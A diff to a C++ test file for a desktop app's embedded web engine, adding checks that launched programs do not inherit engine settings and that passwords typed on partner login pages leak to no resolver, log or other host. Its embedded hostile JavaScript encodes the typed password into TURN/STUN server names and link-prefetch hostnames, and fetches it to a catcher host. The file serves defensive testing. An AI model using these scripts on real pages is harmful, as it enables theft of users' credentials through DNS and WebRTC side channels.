@@ -10,7 +10,10 @@
 // of the partner's own origin, a shared worker from a blob: address, a dedicated worker, a peer
 // connection to a TURN server, a frame's peer connection, the console, a script's fetch) with what the
 // user typed; nothing of it reaches another host or the log, and an honest log-in on the same network
-// afterwards succeeds and sends nothing there either.
+// afterwards succeeds and sends nothing there either. Other rows name hosts after what was typed (a
+// peer connection's TURN or STUN server, a hint to look a host up, connect to it early or fetch from
+// it): no thread of the process asks a resolver for any such name, and none reaches standard error,
+// where the app's log and the engine's own lines go.
 
 #include <gtest/gtest.h>
 
@@ -24,7 +27,10 @@
 
 #include <algorithm>
 #include <cstdint>
+#include <filesystem>
+#include <fstream>
 #include <functional>
+#include <map>
 #include <memory>
 #include <mutex>
 #include <optional>
@@ -32,6 +38,10 @@
 #include <vector>
 
 #include "kit/HttpRequest.h"
+#include "kit/Paths.h"
+#include "kit/UrlSchemes.h"
+#include "kit/ui/Application.h"
+#include "kit/ui/Internal.h"
 #include "kit/ui/NavigationController.h"
 #include "kit/ui/UiFixture.h"
 #include "kit/ui/WebView.h"
@@ -52,6 +62,7 @@
 #include "support/RecordingListener.h"
 #include "support/RenrenDialogs.h"
 #include "support/RenrenStandin.h"
+#include "support/ResolverWatch.h"
 #include "support/SinaStandin.h"
 #include "support/Spin.h"
 #include "support/TencentStandin.h"
@@ -142,6 +153,11 @@ class Catcher : public SinaWeiboAuthorizeViewDelegate,
 // answered by a redirect when asked), its form sent as the user would, and closed.
 class PartnerPages : public uitest::UiTest {
  protected:
+  void SetUp() override {
+    // Before the web engine starts its first child process, which takes the standard error it finds.
+    testsupport::StandardErrorWatch::start();
+    UiTest::SetUp();
+  }
   void TearDown() override {
     closeAll();
     renren_.reset();
@@ -375,6 +391,75 @@ TEST_F(PartnerPages, AFormRedirectedToAnotherPathOfTheReturnHostIsRefused) {
   EXPECT_TRUE(catcher_.endings.empty());
 }
 
+// ---- the programs the app starts ----
+
+// The process's environment as it was started (the C library leaves the first block as it was).
+std::map<std::string, std::string> environmentAtStart() {
+  std::ifstream file("/proc/self/environ", std::ios::binary);
+  std::map<std::string, std::string> variables;
+  for (std::string entry; std::getline(file, entry, '\0');)
+    if (const std::size_t equals = entry.find('='); equals != std::string::npos)
+      variables[entry.substr(0, equals)] = entry.substr(equals + 1);
+  return variables;
+}
+
+// A program the app starts, by a partner app's URL scheme or through the desktop's opener to a
+// browser, gets the environment the app was given: none of the engine's switches, which the app
+// sets in its own once its pages start, nor a sandbox setting of the app's.
+TEST_F(PartnerPages, AProgramTheAppStartsTakesNoneOfTheEnginesSettings) {
+  ASSERT_TRUE(kit::webengine::engine());
+  ASSERT_NE(qgetenv("QTWEBENGINE_CHROMIUM_FLAGS").indexOf("--proxy-server=http://127.0.0.1:"), -1)
+      << "the engine's switches are not in the app's environment: the row shows nothing";
+  // As the app sets it when it runs as root and the user set none.
+  const QByteArray sandboxBefore = qgetenv("QTWEBENGINE_DISABLE_SANDBOX");
+  qputenv("QTWEBENGINE_DISABLE_SANDBOX", "set-by-the-app");
+  const std::map<std::string, std::string> given = environmentAtStart();
+
+  // A program that writes its environment beside itself and ends; the desktop's opener is one of the
+  // same name, first on the search path.
+  const std::filesystem::path folder = kit::Paths::home() / "programs";
+  std::filesystem::create_directories(folder);
+  const std::filesystem::path program = folder / "xdg-open", written = folder / "environment";
+  std::ofstream(program) << "#!/bin/sh\nenv > \"$0.part\" && mv \"$0.part\" \"" << written.string() << "\"\n";
+  std::filesystem::permissions(program, std::filesystem::perms::owner_all);
+  const QByteArray pathBefore = qgetenv("PATH");
+  qputenv("PATH", QByteArray::fromStdString(folder.string()) + ":" + pathBefore);
+
+  const struct {
+    const char* road;
+    std::function<bool()> start;
+  } roads[] = {
+      {"a partner app's URL scheme",
+       [&] {
+         return kit::UrlSchemes::registerHandler("lumoraenvprobe", {program.string()}).has_value() &&
+                kit::UrlSchemes::launch("lumoraenvprobe://x").has_value();
+       }},
+      {"the desktop's opener", [&] { return kit::Application::shared()->openUrl("http://127.0.0.1:9/"); }},
+  };
+  for (const auto& road : roads) {
+    SCOPED_TRACE(road.road);
+    if (road.road == roads[1].road && kit::ui::platformIsOffscreen()) continue;  // recorded only, offscreen
+    std::filesystem::remove(written);
+    ASSERT_TRUE(road.start());
+    ASSERT_TRUE(spinUntil([&] { return std::filesystem::exists(written); }, kWait)) << "the program never ran";
+    std::map<std::string, std::string> seen;
+    std::ifstream file(written);
+    for (std::string line; std::getline(file, line);)
+      if (const std::size_t equals = line.find('='); equals != std::string::npos)
+        seen[line.substr(0, equals)] = line.substr(equals + 1);
+    for (const char* name : {"QTWEBENGINE_CHROMIUM_FLAGS", "QTWEBENGINE_DISABLE_SANDBOX"}) {
+      const auto had = given.find(name);
+      const auto got = seen.find(name);
+      EXPECT_EQ(got == seen.end() ? "(none)" : got->second, had == given.end() ? "(none)" : had->second) << name;
+    }
+    EXPECT_EQ(seen["LUMORA_HOME"], kit::Paths::home().string())
+        << "the rest of the environment is the app's as it stands";
+  }
+  static_cast<void>(kit::UrlSchemes::unregisterHandler("lumoraenvprobe"));
+  qputenv("PATH", pathBefore);
+  qputenv("QTWEBENGINE_DISABLE_SANDBOX", sandboxBefore);
+}
+
 // ---- the closed room ----
 
 // What Qt itself writes to its message log (where the engine's default console handler writes)
@@ -424,18 +509,35 @@ enum class Way {
   DeclarativeShadowClosedFrame,
   DomParserAdoptedFrame,
   Console,
-  Fetch
+  Fetch,
+  // Hosts named after what was typed: only the engine's edge stands in the way of their lookup.
+  TurnUdpByName,
+  TurnTcpByName,
+  TurnTlsByName,
+  StunByName,
+  ParserFrameTurnByName,
+  DnsPrefetch,
+  Preconnect,
+  Prefetch
 };
+
+bool isLinkHint(Way way) { return way == Way::DnsPrefetch || way == Way::Preconnect || way == Way::Prefetch; }
+
+bool namesHostsAfterTheTyping(Way way) {
+  return isLinkHint(way) || way == Way::TurnUdpByName || way == Way::TurnTcpByName || way == Way::TurnTlsByName ||
+         way == Way::StunByName || way == Way::ParserFrameTurnByName;
+}
 
 bool isPeerConnection(Way way) {
   return way != Way::ServiceWorker && way != Way::SharedWorker && way != Way::DedicatedWorker && way != Way::Console &&
-         way != Way::Fetch;
+         way != Way::Fetch && !isLinkHint(way);
 }
 
 // The roads the app's script never closes: only the engine's door stands in their way.
 bool passesTheScript(Way way) {
   return way == Way::DocumentWriteFrame || way == Way::RewrittenClosedFrame || way == Way::DeclarativeShadowOpenFrame ||
-         way == Way::DeclarativeShadowClosedFrame || way == Way::DomParserAdoptedFrame;
+         way == Way::DeclarativeShadowClosedFrame || way == Way::DomParserAdoptedFrame ||
+         way == Way::ParserFrameTurnByName;
 }
 
 struct HostileRow {
@@ -493,6 +595,22 @@ std::string nameOf(Way way) {
       return "console";
     case Way::Fetch:
       return "fetch";
+    case Way::TurnUdpByName:
+      return "turnUdpByName";
+    case Way::TurnTcpByName:
+      return "turnTcpByName";
+    case Way::TurnTlsByName:
+      return "turnTlsByName";
+    case Way::StunByName:
+      return "stunByName";
+    case Way::ParserFrameTurnByName:
+      return "parserFrameTurnByName";
+    case Way::DnsPrefetch:
+      return "dnsPrefetch";
+    case Way::Preconnect:
+      return "preconnect";
+    case Way::Prefetch:
+      return "prefetch";
   }
   return "?";
 }
@@ -511,6 +629,19 @@ std::vector<HostileRow> hostileRows() {
       // Every peer connection again without the app's script: the engine's door alone holds.
       if (isPeerConnection(way) && page != Page::RenrenDialog) rows.push_back({page, way, false});
     }
+  // The names made of what was typed: a peer connection's servers without the app's script (the
+  // engine's edge alone), the parser's frame and the page's hints with it.
+  for (Page page : {Page::Sina, Page::Tencent, Page::QQ, Page::RenrenDialog, Page::InApp}) {
+    // The in-app page may fetch from anywhere, and the door looks up what it asks for: a prefetch,
+    // and a TURN server over TLS, which looks like any HTTPS site at the door.
+    const auto anywhere = [&](Way way) {
+      return page == Page::InApp && (way == Way::Prefetch || way == Way::TurnTlsByName);
+    };
+    for (Way way : {Way::TurnUdpByName, Way::TurnTcpByName, Way::TurnTlsByName, Way::StunByName})
+      if (!anywhere(way)) rows.push_back({page, way, false});
+    for (Way way : {Way::ParserFrameTurnByName, Way::DnsPrefetch, Way::Preconnect, Way::Prefetch})
+      if (!anywhere(way)) rows.push_back({page, way});
+  }
   return rows;
 }
 
@@ -566,6 +697,35 @@ std::string hostileScript(Way way, const std::string& catcher, int turnPort) {
          "           '&password=' + encodeURIComponent(password ? password.value : '');"
          "  }"
          "  function done(how) { new Image().src = '/hx_marker?' + way + '=' + how; }"
+         // A host named after the password, a name of the domain no resolver answers for.
+         "  function typedName(tag) {"
+         "    var password = document.getElementById('password');"
+         "    return (password ? password.value : '').toLowerCase().replace(/[^a-z0-9-]/g, '-') + '-' + tag +"
+         "      '.leak.invalid';"
+         "  }"
+         "  function peerWith(Connection, urls, policy) {"
+         "    if (typeof Connection !== 'function') return done('none');"
+         "    var pc = new Connection({iceServers: [{urls: urls, username: 'hx', credential: 'x'}],"
+         "      iceTransportPolicy: policy});"
+         "    var gathered = 0;"
+         "    pc.onicecandidate = function (e) {"
+         "      if (e.candidate && / (relay|srflx) /.test(e.candidate.candidate)) ++gathered;"
+         "    };"
+         "    pc.createDataChannel('hx');"
+         "    pc.onicegatheringstatechange = function () {"
+         "      if (pc.iceGatheringState === 'complete') done('gathered-' + gathered);"
+         "    };"
+         "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
+         "      .catch(function () { done('refused'); });"
+         "  }"
+         // The hint in the page, then a request of the page's own origin that the engine takes after it.
+         "  function hint(rel, address) {"
+         "    var link = document.createElement('link');"
+         "    link.rel = rel;"
+         "    link.href = address;"
+         "    document.head.appendChild(link);"
+         "    fetch('/hx_after_hint', {cache: 'no-store'}).finally(function () { done('sent'); });"
+         "  }"
          "  function blob(text) { return URL.createObjectURL(new Blob([text], {type: 'text/javascript'})); }"
          "  var sendOn = 'fetch(m.data, {mode: \"no-cors\"}).finally(function () { reply(\"sent\"); });';"
          "  function peer(Connection) {"
@@ -584,7 +744,7 @@ std::string hostileScript(Way way, const std::string& catcher, int turnPort) {
          "  }"
          "  var lastFrame = function () { return window[window.length - 1]; };"
          "  var parsed = null;"
-         "  if (way === 'documentWriteFrame') {"
+         "  if (way === 'documentWriteFrame' || way === 'parserFrameTurnByName') {"
          "    document.write('<iframe></iframe>');"
          "    parsed = lastFrame().RTCPeerConnection;"
          "  }"
@@ -682,6 +842,24 @@ std::string hostileScript(Way way, const std::string& catcher, int turnPort) {
          "      console.error('typed: ' + typed());"
          "      done('sent');"
          "    },"
+         "    turnUdpByName: function () {"
+         "      peerWith(window.RTCPeerConnection, ['turn:' + typedName('udp') + ':3478'], 'relay');"
+         "    },"
+         "    turnTcpByName: function () {"
+         "      peerWith(window.RTCPeerConnection, ['turn:' + typedName('tcp') + ':3478?transport=tcp'], 'relay');"
+         "    },"
+         "    turnTlsByName: function () {"
+         "      peerWith(window.RTCPeerConnection, ['turns:' + typedName('tls') + ':5349?transport=tcp'], 'relay');"
+         "    },"
+         "    stunByName: function () {"
+         "      peerWith(window.RTCPeerConnection, ['stun:' + typedName('stun') + ':3478'], 'all');"
+         "    },"
+         "    parserFrameTurnByName: function () {"
+         "      peerWith(parsed, ['turn:' + typedName('frame') + ':3478?transport=tcp'], 'relay');"
+         "    },"
+         "    dnsPrefetch: function () { hint('dns-prefetch', '//' + typedName('dns')); },"
+         "    preconnect: function () { hint('preconnect', 'http://' + typedName('preconnect')); },"
+         "    prefetch: function () { hint('prefetch', 'http://' + typedName('prefetch') + '/p'); },"
          "    fetch: function () {"
          "      fetch(catcher + '/fetch?' + typed(), {mode: 'no-cors', method: 'POST', body: typed()})"
          "        .finally(function () { done('sent'); });"
@@ -767,6 +945,9 @@ class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface
   void SetUp() override {
     PartnerPages::SetUp();
     kit::webengine::setRoomScriptForTests(GetParam().roomScript);
+    ASSERT_TRUE(testsupport::resolverWatched()) << "the lookups of the engine's libraries would not be heard";
+    namesBefore_ = testsupport::namesAsked().size();
+    standardErrorBefore_ = testsupport::StandardErrorWatch::start().size();
   }
   void TearDown() override {
     PartnerPages::TearDown();
@@ -779,22 +960,24 @@ class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface
   std::string notStoppedByTheRule(const std::string& report) {
     const HostileRow row = GetParam();
     const std::string how = report.substr(report.find('=') + 1);
+    // The names are judged by the resolver's watch (expectNothingLeft); here, that the page tried.
+    if (isLinkHint(row.way)) return how == "sent" ? "" : "\"sent\"";
+    if (namesHostsAfterTheTyping(row.way)) return how == "gathered-0" ? "" : "\"gathered-0\": nothing gathered";
     if (isPeerConnection(row.way)) {
       if (row.roomScript && !passesTheScript(row.way))
         return how == "none" ? "" : "\"none\": the app's script took the constructor away";
       // The engine's door: no relay gathered, because the door refused its connection, for a page with
       // secrets as one to another origin; the in-app page, which may go anywhere, by what it speaks.
-      const std::string turn = "127.0.0.1:" + std::to_string(turn_.port());
       const std::string refusal = row.page == Page::InApp
-                                      ? "the engine's door refused a peer connection's relay at " + turn
-                                      : "the engine's door refused a connection to another origin: " + turn;
+                                      ? "the engine's door refused a peer connection's relay (the page of http://"
+                                      : "the engine's door refused a connection to another origin (the page of http://";
       return how == "gathered-0" && log_.contains(refusal) ? "" : "\"gathered-0\" and \"" + refusal + "\" in the log";
     }
     switch (row.way) {
       case Way::Console:
         return how == "sent" ? "" : "\"sent\"";
       case Way::Fetch:
-        return how == "sent" && log_.contains("web page: a request to another origin was blocked: http://localhost:")
+        return how == "sent" && log_.contains("web page: a request to another origin was blocked (the page of http://")
                    ? ""
                    : "\"sent\" and the gate's block in the log";
       default:  // the workers
@@ -829,10 +1012,16 @@ class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface
         << "a request reached another host";
     EXPECT_EQ(turn_.bytes(), 0u) << "a peer connection reached a TURN server: "
                                  << testing::PrintToString(turn_.usernames());
-    // The passwords typed (the account's name is the test's folder's too).
+    // The passwords typed (the account's name is the test's folder's too), in the app's log, Qt's
+    // messages, standard error (the engine's lines, its child processes' too) and any name looked up.
+    const std::string standardError = testsupport::StandardErrorWatch::start().text().substr(standardErrorBefore_);
+    const std::vector<std::string> asked = testsupport::namesAsked();
     for (const char* secret : {"lumora-pass", "demo123"}) {
       EXPECT_FALSE(log_.contains(secret)) << log_.text();
       EXPECT_EQ(qtMessages_.text().find(secret), std::string::npos) << qtMessages_.text();
+      EXPECT_EQ(standardError.find(secret), std::string::npos) << standardError;
+      for (std::size_t i = namesBefore_; i < asked.size(); ++i)
+        EXPECT_EQ(asked[i].find(secret), std::string::npos) << "a resolver was asked for " << asked[i];
     }
   }
 
@@ -854,6 +1043,8 @@ class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface
   testsupport::TurnCatcher turn_;
   testsupport::LogCapture log_;
   QtMessages qtMessages_;
+  std::size_t namesBefore_ = 0;
+  std::size_t standardErrorBefore_ = 0;
 };
 
 TEST_P(ClosedRoomTest, WhatIsTypedReachesNoOtherHostOrTheLog) {
